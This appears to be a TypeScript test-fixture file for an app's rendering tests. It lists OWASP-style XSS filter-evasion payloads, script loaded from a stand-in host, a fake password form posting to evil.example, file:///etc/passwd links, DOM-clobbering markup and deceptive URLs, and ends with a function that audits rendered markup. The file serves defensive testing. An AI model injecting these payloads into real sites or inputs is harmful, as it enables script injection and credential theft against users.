// Server values that try to run script, leave the app or break a screen. Every server text the app
// renders is fed these in the tests (unit tests for the rules, browser tests for the screens).

/** Markup that tries to run script: the filter-evasion vectors of the OWASP XSS cheat sheet. */
export const SCRIPT_VECTORS: readonly string[] = [
  `<SCRIPT SRC=https://xss.example/xss.js></SCRIPT>`,
  `javascript:/*--></title></style></textarea></script></xmp><svg/onload='+/"/+/onmouseover=1/+/[*/[]/+alert(1)//'>`,
  `<IMG SRC="javascript:alert('XSS');">`,
  `<IMG SRC=JaVaScRiPt:alert('XSS')>`,
  `<IMG SRC=javascript:alert(&quot;XSS&quot;)>`,
  '<IMG SRC=`javascript:alert("RSnake says, \'XSS\'")`>',
  `<a onmouseover="alert(document.cookie)">xxs link</a>`,
  `<IMG """><SCRIPT>alert("XSS")</SCRIPT>"\\>`,
  `<IMG SRC=javascript:alert(String.fromCharCode(88,83,83))>`,
  `<IMG SRC=# onmouseover="alert('xxs')">`,
  `<IMG SRC= onmouseover="alert('xxs')">`,
  `<IMG SRC=/ onerror="alert(String.fromCharCode(88,83,83))"></img>`,
  `<img src=x onerror="&#0000106&#0000097&#0000118&#0000097&#0000115&#0000099&#0000114&#0000105&#0000112&#0000116&#0000058&#0000097&#0000108&#0000101&#0000114&#0000116&#0000040&#0000039&#0000088&#0000083&#0000083&#0000039&#0000041">`,
  `<IMG SRC=&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;&#97;&#108;&#101;&#114;&#116;&#40;&#39;&#88;&#83;&#83;&#39;&#41;>`,
  `<IMG SRC=&#x6A&#x61&#x76&#x61&#x73&#x63&#x72&#x69&#x70&#x74&#x3A&#x61&#x6C&#x65&#x72&#x74&#x28&#x27&#x58&#x53&#x53&#x27&#x29>`,
  `<IMG SRC="jav\tascript:alert('XSS');">`,
  `<IMG SRC="jav&#x09;ascript:alert('XSS');">`,
  `<IMG SRC="jav&#x0A;ascript:alert('XSS');">`,
  `<IMG SRC=" &#14;  javascript:alert('XSS');">`,
  `<SCRIPT/XSS SRC="http://xss.example/xss.js"></SCRIPT>`,
  '<BODY onload!#$%&()*~+-_.,:;?@[/|\\]^`=alert("XSS")>',
  `<<SCRIPT>alert("XSS");//\\<</SCRIPT>`,
  `<SCRIPT SRC=http://xss.example/xss.js?< B >`,
  `<IMG SRC="\`<javascript:alert>\`('XSS')"`,
  `<iframe src=http://xss.example/scriptlet.html <`,
  `</TITLE><SCRIPT>alert("XSS");</SCRIPT>`,
  `<INPUT TYPE="IMAGE" SRC="javascript:alert('XSS');">`,
  `<BODY BACKGROUND="javascript:alert('XSS')">`,
  `<IMG DYNSRC="javascript:alert('XSS')">`,
  `<IMG LOWSRC="javascript:alert('XSS')">`,
  `<STYLE>li {list-style-image: url("javascript:alert('XSS')");}</STYLE><UL><LI>XSS</br>`,
  `<svg/onload=alert('XSS')>`,
  `<BODY ONLOAD=alert('XSS')>`,
  `<BGSOUND SRC="javascript:alert('XSS');">`,
  `<BR SIZE="&{alert('XSS')}">`,
  `<LINK REL="stylesheet" HREF="javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=javascript:alert('XSS');">`,
  `<META HTTP-EQUIV="refresh" CONTENT="0;url=data:text/html base64,PHNjcmlwdD5hbGVydCgnWFNTJyk8L3NjcmlwdD4K">`,
  `<IFRAME SRC="javascript:alert('XSS');"></IFRAME>`,
  `<IFRAME SRC=# onmouseover="alert(document.cookie)"></IFRAME>`,
  `<FRAMESET><FRAME SRC="javascript:alert('XSS');"></FRAMESET>`,
  `<TABLE BACKGROUND="javascript:alert('XSS')"><TD BACKGROUND="javascript:alert('XSS')">`,
  `<DIV STYLE="background-image: url(javascript:alert('XSS'))">`,
  `<DIV STYLE="width: expression(alert('XSS'));">`,
  `<OBJECT TYPE="text/x-scriptlet" DATA="http://xss.example/scriptlet.html"></OBJECT>`,
  `<EMBED SRC="data:image/svg+xml;base64,PHN2ZyB4bWxucz0iaHR0cDovL3d3dy53My5vcmcvMjAwMC9zdmciPjxzY3JpcHQ+YWxlcnQoMSk8L3NjcmlwdD48L3N2Zz4=" type="image/svg+xml"></EMBED>`,
  `<a href="jav&#x09;ascript:alert(1)">tab</a>`,
  `<math><mtext><table><mglyph><style><img src=x onerror=alert(1)>`,
  `<noscript><p title="</noscript><img src=x onerror=alert(1)>">`,
  `<svg><a xlink:href="javascript:alert(1)"><text x="20" y="20">XSS</text></a></svg>`,
  `<details open ontoggle=alert(1)>`,
  `<video><source onerror="alert(1)"></video>`,
  `<a href="javascript:alert(1)" target="_self">go</a>`,
  `<base href="javascript:alert(1)//">`,
];

/** Markup that must not reach a dialog even though it runs nothing: forms and foreign links. */
export const UNWANTED_MARKUP: readonly string[] = [
  `<form action="https://evil.example/steal" method="post"><input type="password" name="pw"><button>ยืนยัน</button></form>`,
  `<a href="data:text/html;base64,PHNjcmlwdD5hbGVydCgxKTwvc2NyaXB0Pg==">data</a>`,
  `<a href="file:///etc/passwd">file</a>`,
  `<a href="vbscript:msgbox(1)">vb</a>`,
  `<a href="intent://scan/#Intent;scheme=zxing;end">intent</a>`,
  `<a href="/home">relative</a>`,
  `<a href="//evil.example/x">protocol-relative</a>`,
  `<select><option>x</option></select><textarea>y</textarea>`,
];

/** Elements named after properties of the document, which would shadow them (DOM clobbering). */
export const CLOBBERING_MARKUP: readonly string[] = [
  `<img name="querySelectorAll">`,
  `<img name="createElement">`,
  `<img name="getElementById"><img name="getElementsByTagName">`,
  `<form name="body"></form><img name="cookie">`,
  `<a id="defaultView"></a><a id="defaultView" name="alert" href="https://x.example">x</a>`,
  `<img id="Ionic" name="Ionic">`,
];

/**
 * Markup a message may carry (web links, inline styles, pictures from the web) but that must stay
 * text wherever the app shows a text: a link, a link that takes the whole screen, a remote picture.
 */
export const MESSAGE_MARKUP: readonly string[] = [
  `<b>x</b>`,
  `<a href="https://evil.example/tap">TORAVIN สาขาสยาม</a>`,
  `<a href="https://evil.example/tap" style="position:fixed;inset:0;z-index:2147483647;display:block">เรียนต่อ</a>`,
  `<img src="https://tracker.example/pixel.png" width="1" height="1">TORAVIN`,
];

/** JSON values that are not text where the app expects text. */
export const NON_TEXT_VALUES: readonly unknown[] = [
  ['<img src=x onerror=alert(1)>'],
  { $flags$: 0, $tag$: 'div', $text$: null, $attrs$: { innerHTML: '<img src=x onerror=alert(1)>' } },
  { $flags$: 0, $tag$: 'img', $text$: null, $attrs$: { src: 'x', onerror: 'alert(1)' } },
  { toString: '<img src=x onerror=alert(1)>' },
  null,
  true,
  12345,
  [],
];

/** Every hostile value for a text the app renders, markup or not. */
export const HOSTILE_VALUES: readonly unknown[] = [
  ...SCRIPT_VECTORS,
  ...UNWANTED_MARKUP,
  ...CLOBBERING_MARKUP,
  ...MESSAGE_MARKUP,
  ...NON_TEXT_VALUES,
];

/** Addresses that the app must never open (it opens only http and https addresses without a user). */
export const HOSTILE_ADDRESSES: readonly unknown[] = [
  'https://www.toravin.example:pw@evil.example/x',
  'https://student%40school@evil.example/',
  'https://www.toravin.example\\@evil.example/',
  'javascript:alert(1)',
  ' JAVASCRIPT:alert(1)',
  'data:text/html,<script>alert(1)</script>',
  'file:///etc/passwd',
  'intent://scan/#Intent;scheme=zxing;end',
  'vbscript:msgbox(1)',
  '//evil.example/x',
  '/home',
  'tel:0812345678',
  ['https://evil.example'],
  { href: 'https://evil.example' },
  null,
];

/**
 * What is wrong with rendered markup, as a list of findings (empty when it is clean). Kept free of
 * imports so that the browser tests can run it inside the page.
 */
export function auditMarkup(root: ParentNode): string[] {
  const allowedTags = new Set(
    (
      'a abbr b bdi bdo big blockquote br caption center cite code col colgroup dd del dfn div dl dt em ' +
      'figcaption figure font h1 h2 h3 h4 h5 h6 hr i img ins kbd li mark ol p pre q s samp small span strike ' +
      'strong sub sup table tbody td tfoot th thead tr tt u ul var wbr'
    ).split(' '),
  );
  const findings: string[] = [];
  for (const element of Array.from(root.querySelectorAll('*'))) {
    const tag = element.tagName.toLowerCase();
    if (!allowedTags.has(tag)) findings.push(`element <${tag}>`);
    for (const attribute of Array.from(element.attributes)) {
      const name = attribute.name.toLowerCase();
      if (name.startsWith('on')) findings.push(`handler ${name} on <${tag}>`);
      if (name === 'id' || name === 'name') findings.push(`${name}="${attribute.value}" on <${tag}>`);
      if (name === 'href' || name === 'src' || name === 'xlink:href' || name === 'action') {
        // eslint-disable-next-line no-control-regex -- browsers drop control characters in addresses
        const value = attribute.value.replace(/[\s\u0000-\u001f]/g, '');
        const allowed = name === 'src' ? /^(https?:|data:image\/)/i : /^(https?:|tel:|mailto:)/i;
        if (!allowed.test(value)) findings.push(`${name}="${attribute.value}" on <${tag}>`);
      }
    }
    if (tag === 'a' && element.hasAttribute('href') && element.getAttribute('target') !== '_blank')
      findings.push(`link to ${element.getAttribute('href')} opens in the app's own view`);
  }
  return findings;
}
